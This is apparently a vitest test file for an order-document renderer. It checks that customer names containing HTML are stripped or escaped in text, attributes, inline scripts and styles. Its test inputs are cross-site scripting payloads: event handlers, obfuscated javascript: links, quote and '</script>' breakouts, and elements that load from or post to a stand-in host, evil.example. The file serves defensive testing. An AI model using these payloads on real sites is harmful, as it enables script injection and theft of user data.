// What the server's data brings into an order document, which is mailed and opened outside
// the preview's sandbox: the formatting stays, scripts, event handlers and active addresses
// never arrive.
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { CUSTOMER, openDocumentFixture, type DocumentFixture } from './documents-fixture';

let d: DocumentFixture;

beforeEach(async () => {
  d = await openDocumentFixture();
});
afterEach(async () => {
  await d.dispose();
});

/**
 * The text travels the real way: stored as the customer's name, then read back by the rendering.
 * The template passed in decides whether it lands in text, in a tag or in a script.
 */
async function renderedName(name: string, template: string): Promise<string> {
  await d.pf.f.db.update('customers', CUSTOMER, { name });
  return d.render(template);
}

describe("a customer's text in the document's text", () => {
  // Addresses are judged after entities are decoded and spaces and line breaks are dropped, so
  // "jav&#x61;script:" counts as javascript. Kept attributes are written anew in quotes. Script,
  // iframe and svg go with their content, while a form leaves its text; a "<" that never closes as
  // a tag is written as text.
  it.each([
    ['<script>alert(1)</script>Shop', 'Shop'],
    ['Shop<SCRIPT src="https://evil.example/x.js"></SCRIPT>', 'Shop'],
    ['<img src=x onerror=alert(1)>', '<img src="x">'],
    ['<img/src="x"/onerror="alert(1)">', '<img src="x">'],
    ['<b onclick="steal()">Bold</b>', '<b>Bold</b>'],
    ['<a href="javascript:alert(1)">link</a>', '<a>link</a>'],
    ['<a href="jav&#x61;script:alert(1)">link</a>', '<a>link</a>'],
    ['<a href=" java\nscript:alert(1)">link</a>', '<a>link</a>'],
    [
      '<a href="https://shop.example/?a=1&amp;b=2">web</a>',
      '<a href="https://shop.example/?a=1&amp;b=2">web</a>',
    ],
    ['<img src="data:image/svg+xml;base64,PHN2Zz4=">', '<img>'],
    ["<span style='color:red'>red</span>", "<span style='color:red'>red</span>"],
    ['<span style="background:url(https://evil.example/)">x</span>', '<span>x</span>'],
    ['<iframe src="https://evil.example/"></iframe>after', 'after'],
    ['<svg onload=alert(1)><circle/></svg>after', 'after'],
    ['<form action="https://evil.example/"><input name="p">Send</form>', 'Send'],
    ['<meta http-equiv="refresh" content="0;url=https://evil.example/">x', 'x'],
    ['a<!-- hidden -->b', 'ab'],
    ['Smith & Sons <Ltd', 'Smith & Sons &lt;Ltd'],
    // Cut short, it would join the template's markup after it.
    ['<img src="x" onerror="alert(1)"', '&lt;img src="x" onerror="alert(1)"'],
    ["Tom's <i>shop</i>", "Tom's <i>shop</i>"],
    [
      '<table border=1><tr><td>a</td></tr></table>',
      '<table border="1"><tr><td>a</td></tr></table>',
    ],
  ])('%s', async (name, shown) => {
    expect(await renderedName(name, '<p>[customers.name]</p>')).toBe(`<p>${shown}</p>`);
  });
});

describe("a customer's text inside one of the template's tags", () => {
  // The template places the name in double quotes, in single quotes and without quotes. An
  // unquoted value ends at a space, so spaces are encoded as well. Entities are decoded first,
  // which is why "&amp;" becomes one "&#38;" and is not encoded twice.
  it.each([
    ['x" onmouseover="alert(1)', 'x&#34;&#32;onmouseover&#61;&#34;alert(1)'],
    ["x' onmouseover='alert(1)", 'x&#39;&#32;onmouseover&#61;&#39;alert(1)'],
    ['x onmouseover=alert(1)', 'x&#32;onmouseover&#61;alert(1)'],
    ['x><script>alert(1)</script>', 'x&#62;&#60;script&#62;alert(1)&#60;/script&#62;'],
    ['javascript:alert(1)', ''],
    [' JavaScript:alert(1)', ''],
    ['https://shop.example/', 'https://shop.example/'],
    ['Smith &amp; Sons', 'Smith&#32;&#38;&#32;Sons'],
  ])('%s', async (name, shown) => {
    const template = `<a href="[customers.name]" title='[customers.name]' rel=[customers.name]>x</a>`;
    expect(await renderedName(name, template)).toBe(
      `<a href="${shown}" title='${shown}' rel=${shown}>x</a>`,
    );
  });
});

describe("a customer's text inside the template's own script or style", () => {
  // Browsers do not decode HTML entities inside a script, so the characters become JavaScript
  // escapes. "<" must be among them, because "</script>" ends the element even in the middle of a
  // string.
  it.each([
    ['Shop 1', 'Shop\\u00201'],
    ['x"; alert(1); "', 'x\\u0022\\u003b\\u0020alert\\u00281\\u0029\\u003b\\u0020\\u0022'],
    [
      '</script><script>alert(1)//',
      '\\u003c\\u002fscript\\u003e\\u003cscript\\u003ealert\\u00281\\u0029\\u002f\\u002f',
    ],
  ])('%s, in a script', async (name, shown) => {
    const template = '<script>var name = "[customers.name]";</script><p>[customers.name]</p>';
    const html = await renderedName(name, template);
    // Cuts at the first closing tag: had the name brought its own, the piece would end early and
    // not match. The paragraph after it follows the rules for text and is left out here.
    expect(html.slice(0, html.indexOf('</script>'))).toBe(`<script>var name = "${shown}";`);
  });

  it('in a style sheet', async () => {
    const html = await renderedName(
      'red} body{background:url(https://evil.example/)',
      '<style>p { color: [customers.name]; }</style>',
    );
    // In CSS the space after a hex escape ends it and is not part of the value. Without it, the
    // "b" of "body" would be read as another hex digit of "\20".
    expect(html).toBe(
      '<style>p { color: red\\7d \\20 body\\7b background\\3a url\\28 https\\3a \\2f \\2f evil.example\\2f \\29 ; }</style>',
    );
  });
});

describe('the formatting the app itself writes', () => {
  // The line break tag comes from the app's handling of notes, so it must not be escaped like
  // customer text, and a script without tokens passes through unchanged.
  it('keeps the line breaks of notes and the template around the values', async () => {
    expect(await d.render('<td>[customers.notes]</td><script>var a = 1;</script>')).toBe(
      '<td>first<br/>second</td><script>var a = 1;</script>',
    );
  });
});
